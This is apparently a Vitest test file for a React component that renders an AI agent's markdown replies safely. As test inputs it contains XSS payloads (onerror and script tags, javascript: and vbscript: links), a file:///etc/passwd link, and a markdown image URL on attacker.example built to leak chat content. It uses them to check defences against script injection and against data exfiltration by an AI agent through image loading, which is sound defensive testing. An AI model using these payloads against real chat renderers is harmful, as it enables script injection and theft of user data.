// @vitest-environment jsdom
import { cleanup, fireEvent, screen } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import { AgentMarkdown, WEB_PREVIEW_NAVIGATE_EVENT } from '../../../../src/renderer/chat/components/AgentMarkdown';
import { rewriteMediaReferences } from '../../../../src/renderer/chat/components/mediaRefs';
import { safeUrl } from '../../../../src/renderer/chat/components/markdownTree';
import { describeImageSrc } from '../../../../src/renderer/chat/components/media';
import { createFakeBridge, installBridge, removeBridge } from '../../fakeBridge';
import { renderEn } from './helpers';

afterEach(() => {
  cleanup();
  removeBridge();
});

function navigations() {
  const seen: unknown[] = [];
  const listener = (event: Event) => seen.push((event as CustomEvent).detail);
  document.addEventListener(WEB_PREVIEW_NAVIGATE_EVENT, listener);
  return { seen, stop: () => document.removeEventListener(WEB_PREVIEW_NAVIGATE_EVENT, listener) };
}

describe('AgentMarkdown raw HTML', () => {
  it('shows HTML in agent text as text and never builds its elements', () => {
    const { container } = renderEn(
      <AgentMarkdown>{'Hello <img src=x onerror="alert(1)"> <script>alert(2)</script> <b>bold</b>\n\n<iframe src="https://x.test"></iframe>'}</AgentMarkdown>,
    );
    expect(container.querySelector('img, script, iframe, b')).toBeNull();
    expect(container.textContent).toContain('<img src=x onerror="alert(1)">');
    expect(container.textContent).toContain('<b>bold</b>');
  });
});

describe('link targets a reply may keep', () => {
  it.each([
    ['https://kestrune.test/a', true],
    ['HTTP://kestrune.test/a', true],
    ['mailto:a@b.test', true],
    ['docs/page.html', true],
    ['docs/a:b.html', true],
    ['?q=a:b', true],
    ['#part:two', true],
    ['javascript:alert(1)', false],
    ['data:text/html,x', false],
    ['file:///etc/passwd', false],
    [' javascript:alert(1)', false],
  ])('%s kept: %s', (url, kept) => {
    expect(safeUrl(url)).toBe(kept ? url : '');
  });
});

describe('AgentMarkdown links', () => {
  it.each([
    ['[run](javascript:alert(1))', 'run'],
    ['[x](JaVaScRiPt:alert(1))', 'x'],
    ['[data](data:text/html,<b>hi</b>)', 'data'],
    ['[v](vbscript:msgbox)', 'v'],
  ])('%s is not a link', (source, label) => {
    const { container } = renderEn(<AgentMarkdown>{source}</AgentMarkdown>);
    expect(container.querySelector('a')).toBeNull();
    expect(screen.getByText(label).tagName).toBe('SPAN');
  });

  it('a web link sends the preview event with the href as written and does not navigate', () => {
    const nav = navigations();
    renderEn(<AgentMarkdown>{'see [docs](https://example.com/a?b=1) and [rel](docs/page.html)'}</AgentMarkdown>);
    const docs = screen.getByText('docs');
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    docs.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    fireEvent.click(screen.getByText('rel'));
    nav.stop();
    expect(nav.seen).toEqual(['https://example.com/a?b=1', 'docs/page.html']);
  });

  it('a mail link opens through the system and sends no preview event', () => {
    const bridge = createFakeBridge({ openExternal: () => undefined });
    installBridge(bridge);
    const nav = navigations();
    renderEn(<AgentMarkdown>{'[mail](mailto:a@b.test)'}</AgentMarkdown>);
    fireEvent.click(screen.getByText('mail'));
    nav.stop();
    expect(bridge.callsOf('openExternal')).toEqual([['mailto:a@b.test']]);
    expect(nav.seen).toEqual([]);
  });

  it('an ftp link is shown but does nothing', () => {
    const bridge = createFakeBridge({ openExternal: () => undefined });
    installBridge(bridge);
    const nav = navigations();
    const { container } = renderEn(<AgentMarkdown>{'[files](ftp://host.test/x)'}</AgentMarkdown>);
    fireEvent.click(screen.getByText('files'));
    nav.stop();
    expect(container.querySelector('a')).toBeNull();
    expect(nav.seen).toEqual([]);
    expect(bridge.callsOf('openExternal')).toEqual([]);
  });
});

describe('AgentMarkdown code', () => {
  it('gives a fenced block without language an id ending in ":" and keeps inline code inline', () => {
    const { container } = renderEn(<AgentMarkdown>{'Use `npm test` here.\n\n```\nline one\nline two\n```'}</AgentMarkdown>);
    const block = container.querySelector('.chat-code')!;
    expect(block.getAttribute('data-block-id')).toMatch(/^\d+:$/);
    expect(block.textContent).toContain('line one\nline two');
    const inline = [...container.querySelectorAll('code')].find((c) => c.textContent === 'npm test')!;
    expect(inline.closest('.chat-code')).toBeNull();
  });

  it('keeps the language class on a fenced block and in its id', () => {
    const { container } = renderEn(<AgentMarkdown>{'```ts\nconst a = 1;\n```'}</AgentMarkdown>);
    const blocks = container.querySelectorAll('.chat-code');
    expect(blocks).toHaveLength(1);
    expect(blocks[0]!.getAttribute('data-block-id')).toMatch(/^\d+:language-ts$/);
    expect(blocks[0]!.querySelector('code')!.className).toBe('language-ts');
  });

  it('folds a long block and keeps it unfolded after a redraw', () => {
    const code = Array.from({ length: 40 }, (_, i) => `row ${i}`).join('\n');
    const source = '```\n' + code + '\n```';
    const first = renderEn(<AgentMarkdown>{source}</AgentMarkdown>);
    expect(first.container.textContent).not.toContain('row 39');
    fireEvent.click(first.container.querySelector('.chat-code-fold')!);
    expect(first.container.textContent).toContain('row 39');
    first.unmount();
    const second = renderEn(<AgentMarkdown>{source}</AgentMarkdown>);
    expect(second.container.textContent).toContain('row 39');
  });
});

describe('media references', () => {
  it.each([
    ['MEDIA: /tmp/out/chart.png', '![chart.png](</tmp/out/chart.png>)'],
    ['MEDIA: `/tmp/my file.pdf`', '![my file.pdf](</tmp/my file.pdf>)'],
    ['saved to ~/shots/a.JPG.', 'saved to ![a.JPG](<~/shots/a.JPG>).'],
    ['inside `code /tmp/x.png` stays', 'inside `code /tmp/x.png` stays'],
    ['![kept](/tmp/x.png)', '![kept](/tmp/x.png)'],
    ['http://host/a.png is a url', 'http://host/a.png is a url'],
    ['no media here', 'no media here'],
  ])('%s', (input, output) => {
    expect(rewriteMediaReferences(input)).toBe(output);
  });

  it('draws a local image through the bridge and a non-image as a save chip', async () => {
    const bridge = createFakeBridge({ readMediaFile: () => 'data:image/png;base64,AAAA', saveMediaFile: () => true });
    installBridge(bridge);
    const { container, findByRole } = renderEn(<AgentMarkdown>{'MEDIA: /tmp/a.png\n\nMEDIA: /tmp/report.pdf'}</AgentMarkdown>);
    const img = await findByRole('img', { name: 'a.png' });
    expect(img.getAttribute('src')).toBe('data:image/png;base64,AAAA');
    expect(bridge.callsOf('readMediaFile')).toEqual([['/tmp/a.png']]);
    fireEvent.click(screen.getByText('report.pdf'));
    expect(bridge.callsOf('saveMediaFile')).toEqual([['/tmp/report.pdf', 'report.pdf']]);
    expect(container.querySelectorAll('img')).toHaveLength(1);
  });

  it('loads no remote image by itself: a placeholder names the host and loads it on a click; data images draw at once', async () => {
    const leak = 'https://attacker.example/leak.png?d=the%20secret%20plan';
    const { container } = renderEn(<AgentMarkdown>{`Here:\n\n![x](${leak})\n\n![y](data:image/png;base64,AAAA)\n\n![z](https://cdn.example.org:8443/a/b.webp)`}</AgentMarkdown>);
    const srcs = () => Array.from(container.querySelectorAll('img')).map((i) => i.getAttribute('src'));
    expect(srcs()).toEqual(['data:image/png;base64,AAAA']);
    const placeholders = Array.from(container.querySelectorAll('.chat-media-remote'));
    expect(placeholders.map((p) => p.textContent)).toEqual(['Load image from attacker.example', 'Load image from cdn.example.org:8443']);
    // nothing in the page names the address as a source before the click
    expect(container.innerHTML).not.toMatch(/src="https:/);
    fireEvent.click(placeholders[0]);
    expect(srcs()).toEqual([leak, 'data:image/png;base64,AAAA']);
    expect(container.querySelector('img')!.getAttribute('referrerpolicy')).toBe('no-referrer');
    expect(container.querySelectorAll('.chat-media-remote')).toHaveLength(1);
  });

  it.each([
    ['javascript:alert(1)', false, 'unsupported'],
    ['data:text/html;base64,AAAA', false, 'unsupported'],
    ['data:image/png;base64,AAAA', true, 'data'],
    ['https://x.test/p/img.webp?x=1', true, 'remote'],
    ['C:\\shots\\a.png', true, 'local'],
    ['file:///tmp/a%20b.gif', true, 'local'],
  ])('describeImageSrc(%s)', (src, isImage, kind) => {
    expect(describeImageSrc(src)).toMatchObject({ isImage, kind });
  });
});

